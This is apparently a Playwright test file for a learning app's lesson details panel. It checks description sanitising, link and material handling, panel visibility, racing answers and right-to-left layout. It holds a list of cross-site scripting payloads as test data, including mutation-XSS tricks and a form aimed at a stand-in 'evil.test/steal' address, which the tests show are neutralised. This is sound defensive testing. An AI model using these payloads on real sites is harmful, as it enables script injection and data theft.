/*
 * Opens the app page in a browser with prepared answers and checks the details panel of a lesson:
 * what is left of a description's markup, what its links and material chips open, when the panel
 * shows at all, and whose details win when two answers cross. Most tests pass the answer for
 * `lessonDetails` to `start`, click a lesson with `open`, and then read `#details`, `#desc` and
 * `#materials`. Requests the page made are read back through `callsOf`. Where timing matters, a
 * test replaces the `lessonDetails` handler inside the page after loading and before the click
 * that uses it.
 */
import { expect, test, type Page } from '@playwright/test';
import type { Lesson } from '../../src/shared/types';
import { lessonRecord, SIGNED_IN } from './support/records';
import { callsOf, fail, openPage, watchPolicy, type Answers } from './support/page';

const lesson = (id: string, order: number, extra: Partial<Lesson> = {}): Lesson => lessonRecord(id, order, { ...extra });

/**
 * Shared by the tests here, which add `lessonDetails` by spreading this object. It needs two
 * lessons: `start` waits for exactly two rows, and the crossing tests click both.
 */
const answers: Answers = {
  ...SIGNED_IN,
  courses: [{ id: 7, title: 'Editing', lessons: [lesson('a', 1), lesson('b', 2)] }],
  // The details panel does not depend on the video; a refused play keeps these tests off media.
  play: fail('not_downloaded'),
};

/**
 * The init script has to be registered before `openPage`, because it runs ahead of the page's own
 * scripts at navigation. The stored value is JSON text, hence the inner quotes in `'"en"'`.
 * Waiting for both rows keeps a following `open` from clicking a list that is not drawn yet.
 */
async function start(page: Page, details: unknown): Promise<void> {
  await page.addInitScript(() => localStorage.setItem('lang', '"en"'));
  await openPage(page, { ...answers, lessonDetails: details });
  await expect(page.locator('#lessons .lesson')).toHaveCount(2);
}

/**
 * Resolves when the click is done, not when the details have arrived, so callers must wait for the
 * panel or the request themselves.
 */
const open = (page: Page, id: string) => page.locator(`#lessons .lesson[data-id="${id}"]`).click();

/**
 * Upper case, because `tagName` is upper case for HTML elements in an HTML document. It is handed
 * to `page.evaluate` as an argument, since a function run in the browser cannot see this module's
 * constants.
 */
const ALLOWED = ['P', 'BR', 'B', 'EM', 'I', 'U', 'UL', 'OL', 'LI', 'H2', 'H3', 'H4', 'A', 'STRONG', 'SMALL', 'S', 'BLOCKQUOTE'];

/** Every element in the description that is not allowed, and every attribute but a link's tooltip. */
const intruders = (page: Page): Promise<string[]> =>
  page.evaluate((allowed) => {
    // Entries read like `<IMG>` or `P[onclick]`, so a failed comparison with the empty list names
    // what got through.
    const found: string[] = [];
    for (const node of document.querySelectorAll('#desc *')) {
      // The namespace is checked besides the name, because an element of the SVG or MathML
      // namespace is not an HTML element even if its name is on the list.
      if (!allowed.includes(node.tagName) || node.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`<${node.tagName}>`);
      // A `title` passes on `A` alone; a link that kept its `href` would be reported as `A[href]`.
      for (const attr of node.attributes) if (!(node.tagName === 'A' && attr.name === 'title')) found.push(`${node.tagName}[${attr.name}]`);
    }
    return found;
  }, ALLOWED);

/**
 * It holds no space, quote or angle bracket, so the same text fits quoted attributes, unquoted
 * ones and script bodies. The iframe payload writes to `parent` instead, because a script in a
 * frame has a `window` of its own.
 */
const PWN = 'window.__pwned=1';

// Each payload would set the tripwire if anything of it ran; `text` must still be readable.
const hostile: { name: string; html: string; text: string[] }[] = [
  { name: 'script block', html: `<p>Intro</p><script>${PWN}</script>`, text: ['Intro', PWN] },
  { name: 'style block', html: '<style>#app{display:none}</style><p>Styled</p>', text: ['#app{display:none}', 'Styled'] },
  { name: 'event-handler attributes', html: `<p onclick="${PWN}" onmouseover="${PWN}">Hover me</p><img src="x" onerror="${PWN}">`, text: ['Hover me'] },
  { name: 'javascript link', html: `<a href="javascript:${PWN}">Click here</a>`, text: ['Click here'] },
  { name: 'data link', html: `<a href="data:text/html,<script>${PWN}</script>">Data link</a>`, text: ['Data link'] },
  { name: 'entity-encoded scheme', html: `<a href="&#106;&#x61;vascript&colon;${PWN}">Encoded</a><a href="java&#x09;script:${PWN}">Tabbed</a>`, text: ['Encoded', 'Tabbed'] },
  { name: 'SVG with handlers', html: `<svg onload="${PWN}"><a href="javascript:${PWN}"><text>Vector text</text></a><script>${PWN}</script><animate onbegin="${PWN}" attributeName="x" dur="1s"/></svg>`, text: ['Vector text'] },
  { name: 'MathML with handlers', html: `<math><maction actiontype="statusline" xlink:href="javascript:${PWN}" onclick="${PWN}">Math text</maction></math>`, text: ['Math text'] },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><p>After the frame</p>`, text: ['After the frame'] },
  { name: 'form with actions', html: `<form action="https://evil.test/steal"><input name="q" value="typed" autofocus onfocus="${PWN}"><button formaction="javascript:${PWN}">Send form</button></form>`, text: ['Send form'] },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${PWN}"><p>Meta text</p>`, text: ['Meta text'] },
  { name: 'base and link', html: '<base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/x.css"><p>Base text</p>', text: ['Base text'] },
  { name: 'object and embed', html: `<object data="javascript:${PWN}">Object text</object><embed src="javascript:${PWN}">`, text: ['Object text'] },
  { name: 'form and math nesting that re-parses differently', html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${PWN}>`, text: [] },
  { name: 'noscript that re-parses differently', html: `<noscript><p title="</noscript><img src=x onerror=${PWN}>">Quiet</p></noscript>`, text: ['Quiet'] },
  { name: 'svg style breaking out', html: `<svg><style><img src=x onerror="${PWN}"></style></svg><p>Vector style</p>`, text: ['Vector style'] },
  { name: 'template content', html: `<template><img src=x onerror="${PWN}"><p>Templated</p></template>`, text: ['Templated'] },
  { name: 'comment and CDATA tricks', html: `<!--<img src=x onerror="${PWN}">--><p>Visible</p><![CDATA[<img src=x onerror="${PWN}">]]>`, text: ['Visible'] },
  { name: 'a stray end tag of the wrapper', html: `</div><img src=x onerror="${PWN}"><p>Still here</p>`, text: ['Still here'] },
];

test.describe('hostile descriptions', () => {
  for (const c of hostile) {
    test(c.name, async ({ page }) => {
      // Begun before `start` opens the page and read at the end, so loading, parsing and the
      // clicks all fall between the two.
      const policy = await watchPolicy(page);
      // The material keeps the panel visible even when a payload leaves no readable description,
      // as may happen in the case whose `text` is empty. Without it the wait for `#details` could
      // time out there.
      await start(page, { description: c.html, materials: [{ name: 'Notes', url: 'https://academy.test/notes.pdf', hint: 'PDF' }] });
      await open(page, 'a');
      await expect(page.locator('#details')).toBeVisible();
      expect(await intruders(page)).toEqual([]);
      // `textContent` also returns text that styling hides. For the script and style blocks the
      // source itself is expected here, as plain text.
      const text = await page.locator('#desc').evaluate((n) => n.textContent ?? '');
      for (const part of c.text) expect(text).toContain(part);
      // Clicking every link runs nothing and opens nothing but https addresses.
      for (const link of await page.locator('#desc a').all()) await link.click();
      // Handlers such as an image's `onerror` run some time after the element is parsed. Reading
      // the tripwire at once could pass before such a handler had its turn.
      await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 50)));
      expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
      // The links in these payloads use `javascript:` or `data:`, or have no usable address, so
      // the clicks above must leave no recorded call.
      expect(await callsOf(page, 'openLink')).toEqual([]);
      // The inert copy shares the page's policy, which refuses its inline handlers, style
      // blocks and base address once more while it is parsed; no resource may have been asked for.
      expect((await policy.check()).filter((v) => !/^(script-src-attr|style-src-elem) inline$|^base-uri /.test(v))).toEqual([]);
    });
  }
});

test('allowed tags are rebuilt without their attributes; other wrappers give way to their content', async ({ page }) => {
  // Mixes allowed tags carrying attributes with wrappers that are not allowed. For example `<ol
  // start="3">` must come out as `<ol>`, while `div`, `span`, `h1` and the table vanish and leave
  // their text behind.
  const html =
    '<div class="wrap" style="color:red"><p id="p1" class="lead" dir="rtl">Para <b>bold</b> <i>it</i> <u>u</u> <em>em</em><br>next</p></div>' +
    '<h2 id="h">Two</h2><h3>Three</h3><h4>Four</h4><ul><li>one</li></ul><ol start="3"><li>two</li></ol>' +
    '<strong>strong</strong><small>small</small><s>struck</s><blockquote cite="https://x.test">quoted</blockquote>' +
    '<span style="font-weight:bold">span</span><h1>One</h1><table><tr><td>cell</td></tr></table>';
  await start(page, { description: html });
  await open(page, 'a');
  await expect(page.locator('#details')).toBeVisible();
  // Compares the whole markup, so order and nesting count too. The last three wrappers yield
  // `spanOnecell` with nothing between the words, because no separator is put in where a wrapper
  // is dropped.
  expect(await page.locator('#desc').evaluate((n) => n.innerHTML)).toBe(
    '<p>Para <b>bold</b> <i>it</i> <u>u</u> <em>em</em><br>next</p>' +
      '<h2>Two</h2><h3>Three</h3><h4>Four</h4><ul><li>one</li></ul><ol><li>two</li></ol>' +
      '<strong>strong</strong><small>small</small><s>struck</s><blockquote>quoted</blockquote>' +
      'spanOnecell',
  );
});

test('links carry no address: https ones, in any letter case, open outside; others do nothing', async ({ page }) => {
  await start(page, {
    description: '<p><a href="HTTPS://Academy.test/Guide" target="_blank">Guide</a> <a href="http://plain.test/">Plain</a> <a>Bare</a></p>',
  });
  await open(page, 'a');
  const links = page.locator('#desc a');
  await expect(links).toHaveCount(3);
  // The tooltip shows the address as it was written, capitals included. Reading the link's
  // resolved `href` property instead would give a lower-case scheme and host.
  await expect(links.nth(0)).toHaveAttribute('title', 'HTTPS://Academy.test/Guide');
  await expect(links.nth(1)).toHaveAttribute('title', 'http://plain.test/');
  // The links that must do nothing are clicked first and the https one last. A call made by either
  // of the first two would therefore stand in the list beside the one expected entry.
  await links.nth(1).click();
  await links.nth(2).click();
  await links.nth(0).click();
  expect((await callsOf(page, 'openLink')).map((c) => c.args)).toEqual([{ url: 'HTTPS://Academy.test/Guide' }]);
  // The page must still be the app itself; a link followed by the browser would have replaced it.
  expect(page.url()).toContain('/app/index.html');
});

test('materials are chips in list order that open their address', async ({ page }) => {
  const materials = [
    { name: 'Shot list', url: 'https://academy.test/m/1', hint: 'PDF, 2 pages' },
    { name: 'Project', url: 'https://academy.test/m/2', hint: 'ZIP' },
  ];
  await start(page, { description: '<p>About</p>', materials });
  await open(page, 'a');
  const chips = page.locator('#materials a');
  await expect(chips).toHaveText(['Shot list', 'Project']);
  await expect(chips.nth(0)).toHaveAttribute('title', 'PDF, 2 pages');
  // With no `href` the browser has nowhere to go by itself, so the address can only travel through
  // the click to `openLink`.
  expect(await chips.nth(0).getAttribute('href')).toBeNull();
  // The second chip is clicked to show that a chip opens its own address, `/m/2`, and not that of
  // the first.
  await chips.nth(1).click();
  expect((await callsOf(page, 'openLink')).map((c) => c.args)).toEqual([{ url: 'https://academy.test/m/2' }]);
});

test.describe('what the panel shows', () => {
  const material = [{ name: 'Notes', url: 'https://academy.test/n', hint: '' }];
  // `panel` and `desc` are the expected visibility of `#details` and `#desc`. `details` is
  // `unknown` because it holds either an answer or a `fail(...)`.
  const cases: { name: string; details: unknown; panel: boolean; desc: boolean }[] = [
    { name: 'white space only, with materials', details: { description: ' \n\t<p> </p><br>', materials: material }, panel: true, desc: false },
    { name: 'no-break spaces only, with materials', details: { description: '&nbsp;\u00a0<p>&nbsp;</p>', materials: material }, panel: true, desc: false },
    { name: 'literal "&nbsp;" text only, with materials', details: { description: '<p>&amp;nbsp; &amp;nbsp;</p>', materials: material }, panel: true, desc: false },
    { name: 'no description and no materials', details: {}, panel: false, desc: false },
    { name: 'an empty description and an empty list', details: { description: '', materials: [] }, panel: false, desc: false },
    { name: 'a description without materials', details: { description: '<p>Hello</p>' }, panel: true, desc: true },
    { name: 'a failed request', details: fail('server_error'), panel: false, desc: false },
    { name: 'no connection and no kept copy: the panel says so', details: fail('offline'), panel: true, desc: false },
  ];
  for (const c of cases) {
    test(c.name, async ({ page }) => {
      await start(page, c.details);
      await open(page, 'a');
      // A hidden panel is also what the page shows before anything happened, so the cases without
      // a panel would pass too early. Waiting for the one request, then a little longer for its
      // answer to be applied, gives the later checks meaning.
      await expect.poll(async () => (await callsOf(page, 'lessonDetails')).length).toBe(1);
      await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 50)));
      await expect(page.locator('#details')).toBeVisible({ visible: c.panel });
      if (c.panel) await expect(page.locator('#desc')).toBeVisible({ visible: c.desc });
    });
  }
});

test.describe('crossing answers', () => {
  // Lesson `a` is clicked first and `b` last in both runs; only the order of the answers changes.
  // With `a, b` the first answer comes while `b` is still awaited; with `b, a` a late answer must
  // not replace what is shown.
  for (const order of [
    ['a', 'b'],
    ['b', 'a'],
  ]) {
    test(`only the latest lesson's details show when ${order[0]} answers first`, async ({ page }) => {
      // The `null` is never served, because the handler is replaced before the first click.
      await start(page, null);
      await page.evaluate(() => {
        const w = window as unknown as { __cp: { handlers: Record<string, (args: { lessonId: string }) => unknown> }; __release: Record<string, () => void> };
        w.__release = {};
        w.__cp.handlers.lessonDetails = ({ lessonId }) =>
          new Promise((resolve) => {
            // The resolver is stored when the page asks for that lesson, so releasing an id works
            // only after its click has led to a request.
            w.__release[lessonId] = () => resolve({ description: `<p>About ${lessonId}</p>`, materials: [{ name: `File ${lessonId}`, url: 'https://x.test', hint: '' }] });
          });
      });
      await open(page, 'a');
      await open(page, 'b');
      for (const id of order) await page.evaluate((k) => (window as unknown as { __release: Record<string, () => void> }).__release[k](), id);
      await expect(page.locator('#details')).toBeVisible();
      // In the order `b, a` the panel already says `About b` when the answer for `a` is released.
      // Without this pause the checks could pass before that late answer was handled.
      await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 50)));
      await expect(page.locator('#desc')).toHaveText('About b');
      await expect(page.locator('#materials a')).toHaveText(['File b']);
    });
  }

  test('the panel hides while the next lesson loads', async ({ page }) => {
    await start(page, { description: '<p>First</p>' });
    await open(page, 'a');
    await expect(page.locator('#details')).toBeVisible();
    await page.evaluate(() => {
      // This promise never settles, so the hiding seen below must come from choosing the next
      // lesson and not from its answer.
      (window as unknown as { __cp: { handlers: Record<string, () => unknown> } }).__cp.handlers.lessonDetails = () => new Promise(() => undefined);
    });
    await open(page, 'b');
    await expect(page.locator('#details')).toBeHidden();
  });
});

test('in the Arabic layout each paragraph of the academy takes its own direction: an English sentence keeps its full stop at its end', async ({ page }) => {
  // `start` is not used here, because it would store `"en"` as the language.
  await page.addInitScript(() => localStorage.setItem('lang', '"ar"'));
  const description = '<p>مقدمة الدرس بالعربي.</p><p>Cut on action and watch once.</p><ul><li>Keep the shot list.</li></ul><h3>Read it first.</h3>';
  await openPage(page, { ...answers, lessonDetails: { description, materials: [{ name: 'Shot list.', url: 'https://academy.test/s', hint: '' }] } });
  await open(page, 'a');
  await expect(page.locator('#desc p')).toHaveCount(2);
  // Where the last full stop of each block is drawn beside the letter before it.
  const sides = await page.evaluate(() =>
    [...document.querySelectorAll('#desc p, #desc li, #desc h3, #materials .chip')].map((node) => {
      // Only the node's own text counts, and the last such piece holds the closing full stop;
      // child elements are passed over.
      const text = [...node.childNodes].filter((n) => n.nodeType === Node.TEXT_NODE).at(-1) as Text;
      // Index of the last character that is not white space: `Read it first.` has 14 characters,
      // so 13, with the letter before it at 12.
      const at = (text.data.trimEnd().length - 1);
      // A range over one character gives the box where it is drawn, after the browser has
      // reordered text for its direction. The string index alone would not show that.
      const box = (i: number): DOMRect => {
        const range = document.createRange();
        range.setStart(text, i);
        range.setEnd(text, i + 1);
        return range.getBoundingClientRect();
      };
      // In a left-to-right sentence the full stop lies right of the last letter, in an Arabic one
      // left of it. An English sentence laid out with right-to-left as its base direction would
      // put the stop on the left.
      return { text: text.data.trim(), stop: box(at).left > box(at - 1).left ? 'right' : 'left' };
    }),
  );
  expect(sides).toEqual([
    { text: 'مقدمة الدرس بالعربي.', stop: 'left' },
    { text: 'Cut on action and watch once.', stop: 'right' },
    { text: 'Keep the shot list.', stop: 'right' },
    { text: 'Read it first.', stop: 'right' },
    { text: 'Shot list.', stop: 'right' },
  ]);
});
